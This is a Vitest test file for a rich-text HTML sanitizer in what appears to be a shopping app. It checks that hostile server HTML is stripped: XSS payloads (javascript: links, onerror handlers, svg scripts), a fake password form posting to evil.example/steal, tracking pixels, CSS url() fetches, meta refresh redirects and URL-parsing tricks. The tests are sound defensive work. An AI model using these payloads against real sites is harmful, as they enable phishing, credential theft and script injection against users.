// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { filterStyle, isKeptImage, keptLink, sanitizeHtml } from './richText'

describe('sanitizeHtml: hostile server text', () => {
  it.each([
    ['a full-screen fixed layer', '<div style="position:fixed; inset:0; z-index:9999; background-color:#fff">领取福利</div>', '<div style="background-color: #fff">领取福利</div>'],
    [
      'a fake security-password form posting outside',
      '<form action="https://evil.example/steal" method="post"><p>请输入6位安全密码</p><input name="pw" type="password"><button>确认</button></form><p>正文</p>',
      '<p>正文</p>',
    ],
    ['an injected style sheet', '<style>body{display:none}</style><p>说明</p>', '<p>说明</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['a picture with onerror', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
    ['an outside http link', '<a href="http://evil.example/">x</a>', '<a>x</a>'],
    ['a frame, an object and an embed', '<iframe src="https://evil.example"></iframe><object data="x.swf">备用</object><embed src="x.swf"><p>正文</p>', '<p>正文</p>'],
    ['svg with script', '<svg><script>alert(1)</script><circle r="9"/></svg><p>正文</p>', '<p>正文</p>'],
    ['the app\u2019s own classes and ids', '<div class="van-overlay" id="app">x</div>', '<div>x</div>'],
    ['transform and a negative margin lifting a block over others', '<p style="transform:translateY(-300px); margin-top:-300px; color:red">x</p>', '<p style="color: red">x</p>'],
    ['CSS that fetches or escapes', '<p style="background-color:url(https://evil.example/t.png); color:\\72 ed">x</p>', '<p>x</p>'],
    ['an "app path" a browser reads as another host', '<a href="/\\evil.example/x">x</a>', '<a>x</a>'],
    ['a tracking pixel of an outside host', '<img src="https://track.example/p.gif?u=1">', '<img>'],
    ['text hidden by a zero font size', '<p style="font-size:0">x</p>', '<p>x</p>'],
    ['text hidden by a transparent colour', '<p style="color:transparent">x</p>', '<p>x</p>'],
    ['text hidden by opacity', '<p style="opacity:0">x</p>', '<p>x</p>'],
    ['a page blown up by a huge line height', '<p style="line-height:10000px">x</p>', '<p>x</p>'],
    ['a page blown up by huge padding', '<div style="padding:0 0 50000px">x</div>', '<div>x</div>'],
    ['a 9999 px wide block', '<div width="9999" style="width:9999px">x</div>', '<div>x</div>'],
    ['a cell spanning a thousand columns', '<table><tbody><tr><td colspan="999" rowspan="999">x</td></tr></tbody></table>', '<table><tbody><tr><td>x</td></tr></tbody></table>'],
    ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>x</p>', '<p>x</p>'],
  ])('%s', (_name, input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it('keeps what rich-text editors produce', () => {
    const html =
      '<h2 style="text-align:center">标题</h2>' +
      '<p style="color:#333; font-size:14px; font-weight:bold; line-height:1.8; margin:0 0 10px; padding-left:2em"><b>粗</b><i>斜</i><u>下划线</u><strong>强</strong><em>调</em><span style="background-color:rgb(255, 240, 245)">底色</span><br></p>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol>' +
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
      `<img src="${location.origin}/sandbox/mall-pictures/detail-1-0.svg" alt="图" style="width:750px; height:auto; position:absolute">` +
      '<a href="https://www.example.com/about">关于</a><a href="/pages/user/help/article?key=privacy">隐私</a>'
    expect(sanitizeHtml(html)).toBe(
      '<h2 style="text-align: center">标题</h2>' +
        '<p style="color: #333; font-size: 14px; font-weight: bold; line-height: 1.8; margin: 0 0 10px; padding-left: 2em"><b>粗</b><i>斜</i><u>下划线</u><strong>强</strong><em>调</em><span style="background-color: rgb(255, 240, 245)">底色</span><br></p>' +
        '<ul><li>一</li></ul><ol><li>二</li></ol>' +
        '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
        `<img src="${location.origin}/sandbox/mall-pictures/detail-1-0.svg" alt="图" style="width: 750px; height: auto">` +
        '<a href="https://www.example.com/about">关于</a><a href="/pages/user/help/article?key=privacy">隐私</a>',
    )
  })

  it.each([null, undefined, '', '   '])('draws nothing for %s', (input) => {
    expect(sanitizeHtml(input)).toBe('')
  })
})

describe('the parts of the filter', () => {
  it.each([
    ['width:100px', false, ''],
    ['width:100px', true, 'width: 100px'],
    ['width:9999px', true, ''],
    ['height:100000px', true, ''],
    ['height:100%', true, 'height: 100%'],
    ['color: red !important', false, 'color: red'],
    ['POSITION: FIXED; Color: Blue', false, 'color: blue'],
    ['margin: 0 auto', false, 'margin: 0 auto'],
    ['margin: 0 -300px', false, ''],
    ['margin: 0 300px', false, ''],
    ['margin-top: 5000px', false, ''],
    ['margin-left: 0 10px', false, ''],
    ['padding: 0 auto', false, ''],
    ['padding: -4px', false, ''],
    ['padding-bottom: 48px', false, 'padding-bottom: 48px'],
    ['padding-bottom: 49px', false, ''],
    ['padding: 1px 2px 3px 4px 5px', false, ''],
    ['font-size: calc(100vh)', false, ''],
    ['font-size: 0', false, ''],
    ['font-size: 0.1em', false, ''],
    ['font-size: 9px', false, ''],
    ['font-size: 10px', false, 'font-size: 10px'],
    ['font-size: 48px', false, 'font-size: 48px'],
    ['font-size: 49px', false, ''],
    ['font-size: 500%', false, ''],
    ['font-size: large', false, 'font-size: large'],
    ['line-height: 1.8', false, 'line-height: 1.8'],
    ['line-height: 3', false, 'line-height: 3'],
    ['line-height: 4', false, ''],
    ['line-height: 300px', false, ''],
    ['color: transparent', false, ''],
    ['color: rgba(0, 0, 0, 0)', false, ''],
    ['color: rgba(0, 0, 0, 0.5)', false, ''],
    ['color: rgba(0, 0, 0, 1)', false, 'color: rgba(0, 0, 0, 1)'],
    ['color: hsla(0, 0%, 0%, 10%)', false, ''],
    ['color: rgb(0 0 0 / 0)', false, ''],
    ['color: rgb(51, 51, 51)', false, 'color: rgb(51, 51, 51)'],
    ['color: #0000', false, ''],
    ['color: #000f', false, 'color: #000f'],
    ['color: #33333300', false, ''],
    ['color: #333333ff', false, 'color: #333333ff'],
    ['opacity: 0', false, ''],
  ])('style %j (picture: %s) keeps %j', (style, isImage, kept) => {
    expect(filterStyle(style, isImage)).toBe(kept)
  })

  it.each([
    ['/pages/mall/goods?id=1', '/pages/mall/goods?id=1'],
    ['/pages/user/help/article?key=privacy&from=notice', '/pages/user/help/article?key=privacy&from=notice'],
    ['https://www.example.com/', 'https://www.example.com/'],
    ['HTTPS://WWW.Example.com/a', 'https://www.example.com/a'],
    ['//evil.example/', undefined],
    ['/\\evil.example/', undefined],
    ['/\tevil.example', undefined],
    ['/pages/../evil', undefined],
    ['/evil.example', undefined],
    ['http://evil.example/', undefined],
    ['http://evil.example/?https://www.example.com/', undefined],
    ['https://user:pw@www.example.com/', undefined],
    ['https://www.example.com\\@evil.example/', undefined],
    ['https://www.example.com/a b', undefined],
    [' javascript:alert(1)', undefined],
    ['tel:10086', undefined],
  ])('link %j keeps %j', (href, kept) => expect(keptLink(href)).toBe(kept))

  const origins = ['http://127.0.0.1:8787', 'https://morvessa-1300000000.cos.ap-guangzhou.myqcloud.com', 'https://*.cdn.morvessa.com']
  it.each([
    ['http://127.0.0.1:8787/sandbox/mall-pictures/goods-1-0.svg', true],
    ['https://morvessa-1300000000.cos.ap-guangzhou.myqcloud.com/image/a.jpg', true],
    ['https://img.cdn.morvessa.com/a.jpg', true],
    ['static/images/a.png', true],
    ['/uploads/a.png', true],
    ['http://127.0.0.1:8080/uploads/a.jpg', false],
    ['https://other-bucket.cos.ap-guangzhou.myqcloud.com/a.jpg', false],
    ['https://a.b.cdn.morvessa.com/a.jpg', false],
    ['https://cdn.morvessa.com.evil.example/a.jpg', false],
    ['https://track.example/p.gif', false],
    ['https://x@morvessa-1300000000.cos.ap-guangzhou.myqcloud.com/a.jpg', false],
    ['//evil.example/a.png', false],
    ['/\\evil.example/a.png', false],
    ['data:image/png;base64,AA', false],
    ['blob:https://x/1', false],
    ['javascript:alert(1)', false],
  ])('picture %j is kept: %s', (src, kept) => expect(isKeptImage(src, origins)).toBe(kept))

  it.each([
    ['<img width="750" height="100%">', '<img width="750" height="100%">'],
    ['<img width="751">', '<img>'],
    ['<img height="101%">', '<img>'],
    [
      '<table><colgroup><col width="120"></colgroup><tbody><tr><th width="50%" colspan="2">a</th><td rowspan="20">b</td></tr></tbody></table>',
      '<table><colgroup><col width="120"></colgroup><tbody><tr><th width="50%" colspan="2">a</th><td rowspan="20">b</td></tr></tbody></table>',
    ],
    ['<table><tbody><tr><td colspan="21" rowspan="0">a</td></tr></tbody></table>', '<table><tbody><tr><td>a</td></tr></tbody></table>'],
    ['<p width="100" height="100" colspan="2">a</p>', '<p>a</p>'],
    ['<table><tbody><tr><td width="9999px">a</td></tr></tbody></table>', '<table><tbody><tr><td>a</td></tr></tbody></table>'],
  ])('size and span attributes of %s', (input, output) => expect(sanitizeHtml(input)).toBe(output))
})
